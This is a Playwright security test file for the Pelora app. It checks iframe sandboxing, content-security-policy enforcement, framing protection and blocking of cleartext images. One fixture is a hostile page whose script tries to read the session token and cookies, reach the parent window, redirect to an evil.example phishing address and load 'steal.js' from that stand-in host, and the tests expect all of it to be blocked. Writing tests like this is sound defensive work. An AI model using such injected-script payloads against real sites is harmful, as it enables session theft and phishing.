import type { Page } from '@playwright/test';
import { test, expect } from './fixtures';
import { DEMO_HOST, restoreSession } from './session_helpers';
import { dashboardScreen, header } from './screens/dashboard';
import { visibleFrame } from './screens/web_view';
import { SERVICE_PAGE_POLICY, inlineScripts, scriptHash } from '../service/pages/render';

const CALENDAR = '/system/embed/calendar.php';

/**
 * What a compromised service page would try (its script let in by the page's policy), each attempt written into the page as
 * "name: outcome". It carries the service pages' own content policy, as any of their pages does.
 */
const HOSTILE_PAGE = `<!doctype html><html><head><title>Calendar</title></head><body>
<h1>Calendar</h1><ul id="report"></ul>
<script>
  const report = (name, outcome) => {
    const li = document.createElement('li');
    li.textContent = name + ': ' + outcome;
    document.getElementById('report').appendChild(li);
  };
  const attempt = (name, act) => {
    try { report(name, 'reached ' + String(act())); } catch (error) { report(name, 'blocked ' + error.name); }
  };
  attempt('own storage', () => localStorage.getItem('CapacitorStorage.token'));
  attempt('app storage', () => top.localStorage.getItem('CapacitorStorage.token'));
  attempt('app document', () => top.document.body.innerHTML.length);
  attempt('app fetch', () => typeof top.fetch);
  attempt('app hooks', () => typeof parent.__pelora);
  attempt('cookies', () => document.cookie);
  attempt('app location', () => { top.location.href = 'https://evil.example/phish'; return 'sent'; });
  document.addEventListener('securitypolicyviolation', (e) => report('policy', 'refused ' + e.blockedURI));
  fetch('/_control/session', { method: 'POST', body: JSON.stringify({ company: 'DEMO', username: 'ali' }) })
    .then((r) => report('control API', 'reached ' + r.status), (error) => report('control API', 'blocked ' + error.name));
  const script = document.createElement('script');
  script.src = 'https://evil.example/steal.js';
  script.onerror = () => report('outside script', 'blocked');
  script.onload = () => report('outside script', 'reached');
  document.head.appendChild(script);
</script>
</body></html>`;

/** The service pages' policy, letting in the hostile page's script as if it were one of theirs. */
const HOSTILE_POLICY = SERVICE_PAGE_POLICY.replace('script-src ', `script-src ${scriptHash(inlineScripts(HOSTILE_PAGE)[0])} `);

/** Collects the content-policy refusals of the app's own page (not of its frames). */
async function recordViolations(page: Page): Promise<void> {
  await page.addInitScript(() => {
    if (window.top !== window) return;
    const seen: string[] = [];
    (window as unknown as { __violations: string[] }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (e) => seen.push(`${e.effectiveDirective} ${e.blockedURI}`));
  });
}
const violations = (page: Page) => page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);

test.describe('security', () => {
  test("a script in an in-app page reaches neither the session nor the app's window, and loads nothing from elsewhere", async ({ page, standIn, shot }) => {
    const outside: string[] = [];
    await page.context().route('https://evil.example/**', (route) => {
      outside.push(route.request().url());
      return route.fulfill({ contentType: 'text/javascript', body: 'window.stolen = true;' });
    });
    const token = await restoreSession(page, standIn, 'DEMO', 'ali');
    await standIn.clearJournal();
    await standIn.fault({
      host: DEMO_HOST,
      path: CALENDAR,
      status: 200,
      contentType: 'text/html; charset=utf-8',
      headers: { 'content-security-policy': HOSTILE_POLICY },
      body: HOSTILE_PAGE,
    });
    await header(page).getByRole('button', { name: 'Calendar' }).click();

    const frame = visibleFrame(page);
    const report = frame.locator('#report');
    await expect(report.getByText(/^outside script: /)).toBeVisible();
    await expect(report.getByText(/^control API: /)).toBeVisible();
    await shot('hostile-page');
    const lines = Object.fromEntries((await report.locator('li').allTextContents()).map((line) => line.split(/: (.*)/s).slice(0, 2)));
    expect(lines).toMatchObject({
      'own storage': 'blocked SecurityError',
      'app storage': 'blocked SecurityError',
      'app document': 'blocked SecurityError',
      'app fetch': 'blocked SecurityError',
      'app hooks': 'blocked SecurityError',
      'app location': 'blocked SecurityError',
      cookies: 'blocked SecurityError',
      'control API': 'blocked TypeError',
      'outside script': 'blocked',
    });
    expect(Object.values(lines).join('\n')).not.toContain(token);
    expect(outside).toEqual([]);
    // The app stayed where it was, its session untouched; the frame minted no session.
    expect(new URL(page.url()).origin).toBe(standIn.base);
    await expect(page.locator('iframe[data-engine="standard"]')).toHaveAttribute(
      'sandbox',
      /^(?!.*allow-same-origin)(?!.*allow-top-navigation)(?!.*allow-popups).*allow-scripts/,
    );
    expect((await standIn.journal()).filter((e) => e.path.startsWith('/_control'))).toEqual([]);
    await page.goBack();
    await expect(dashboardScreen(page)).toBeVisible();
    await shot('app-untouched');
  });

  test('a service page runs its own scripts under its policy; a script that got into it does not run', async ({ page, standIn, shot }) => {
    // Every refusal in the frames, written where the test can read it (init scripts are not under the page's policy).
    await page.addInitScript(() => {
      if (window.top === window) return;
      document.addEventListener('securitypolicyviolation', (e) => {
        const root = document.documentElement;
        root.dataset.refused = `${root.dataset.refused ?? ''}${e.effectiveDirective} ${e.blockedURI};`;
      });
    });
    const token = await restoreSession(page, standIn, 'DEMO', 'ali');
    // The real calendar with a script slipped into it, the way a text the page failed to escape would bring one.
    const real = await fetch(`${standIn.base}/_host/${DEMO_HOST}${CALENDAR}?token=${token}`);
    const injected = (await real.text()).replace('</main>', '</main><script>document.body.dataset.injected = "ran";</script>');
    await standIn.fault({
      host: DEMO_HOST,
      path: CALENDAR,
      status: 200,
      contentType: 'text/html; charset=utf-8',
      headers: { 'content-security-policy': real.headers.get('content-security-policy')! },
      body: injected,
    });
    await header(page).getByRole('button', { name: 'Calendar' }).click();
    const frame = visibleFrame(page);
    await expect(frame.getByRole('heading', { level: 1 })).toBeVisible();

    // The page's own script runs: a day with events shows only its events, then "Show all".
    await frame.locator('table.month button[data-day]').first().click();
    await expect(frame.getByRole('button', { name: 'Show all' })).toBeVisible();
    await shot('own-script-ran');
    await expect(frame.locator('html')).toHaveAttribute('data-refused', /script-src(-elem)? inline;/);
    await expect(frame.locator('body')).not.toHaveAttribute('data-injected', /.*/);
    // The bridge still runs: a link inside the page is followed through the app.
    await frame.getByRole('link', { name: 'Next month' }).click();
    await expect.poll(() => page.frames().some((f) => f.url().includes(CALENDAR) && f.url().includes('month='))).toBe(true);
    await expect(frame.getByRole('heading', { level: 1 })).toBeVisible();
  });

  test('another site cannot frame the app', async ({ page, standIn, shot }) => {
    // Another site on the same computer (localhost is not the app's 127.0.0.1) frames the app.
    const other = standIn.base.replace('127.0.0.1', 'localhost') + '/prize.html';
    await page.route(other, (route) =>
      route.fulfill({
        contentType: 'text/html',
        body: `<!doctype html><html lang="en"><title>Prizes</title><h1>Win a prize</h1><iframe title="Pelora" src="${standIn.base}/" width="400" height="600"></iframe></html>`,
      }),
    );
    await page.goto(other);
    const framed = () => page.frames().find((f) => f !== page.mainFrame());
    // The browser refuses to draw it: the frame holds its error page, not the app.
    await expect.poll(() => framed()?.url()).toMatch(/^chrome-error:/);
    await shot('framing-refused');
    expect(await framed()?.locator('#root').count()).toBe(0);
  });

  test('the app runs under its content policy: the launch, the dashboard and an in-app page without a refusal', async ({ page, standIn, shot }) => {
    await recordViolations(page);
    await restoreSession(page, standIn, 'DEMO', 'ali');
    await expect(page.locator('meta[http-equiv="Content-Security-Policy"]')).toHaveAttribute('content', /script-src 'self' 'wasm-unsafe-eval'/);
    await header(page).getByRole('button', { name: 'Calendar' }).click();
    await expect(visibleFrame(page).getByRole('heading', { level: 1 })).toBeVisible();
    await shot('calendar-under-policy');
    await page.goBack();
    await expect(dashboardScreen(page)).toBeVisible();
    expect(await violations(page)).toEqual([]);
  });

  test('a cleartext picture address from the service is not fetched: the built-in picture is drawn', async ({ page, standIn, shot }) => {
    const cleartext: string[] = [];
    await page.context().route(/^http:\/\/demo\.pelora\.example\//, (route) => {
      cleartext.push(route.request().url());
      return route.abort();
    });
    // The dashboard's own answer, with the first announcement's picture sent in the clear.
    const { token } = await standIn.session('DEMO', 'ali');
    const answer = await fetch(`${standIn.base}/_host/${DEMO_HOST}/api/v1/get_dashboard_data`, {
      method: 'POST',
      headers: { 'content-type': 'application/x-www-form-urlencoded', accept: 'application/json' },
      body: `token=${token}`,
    });
    const data = (await answer.json()) as { data: { company_news: { img_src?: string }[] } };
    const news = data.data.company_news.find((n) => n.img_src);
    expect(news).toBeDefined();
    news!.img_src = news!.img_src!.replace('https://', 'http://');
    await standIn.fault({ host: DEMO_HOST, path: '/api/v1/get_dashboard_data', status: 200, body: JSON.stringify(data), count: 5 });
    await restoreSession(page, standIn, 'DEMO', 'ali');
    const pictures = dashboardScreen(page).locator('img[src="/assets/images/company_news.png"]');
    await expect(pictures.first()).toBeVisible();
    await shot('built-in-picture');
    expect(cleartext).toEqual([]);
  });
});
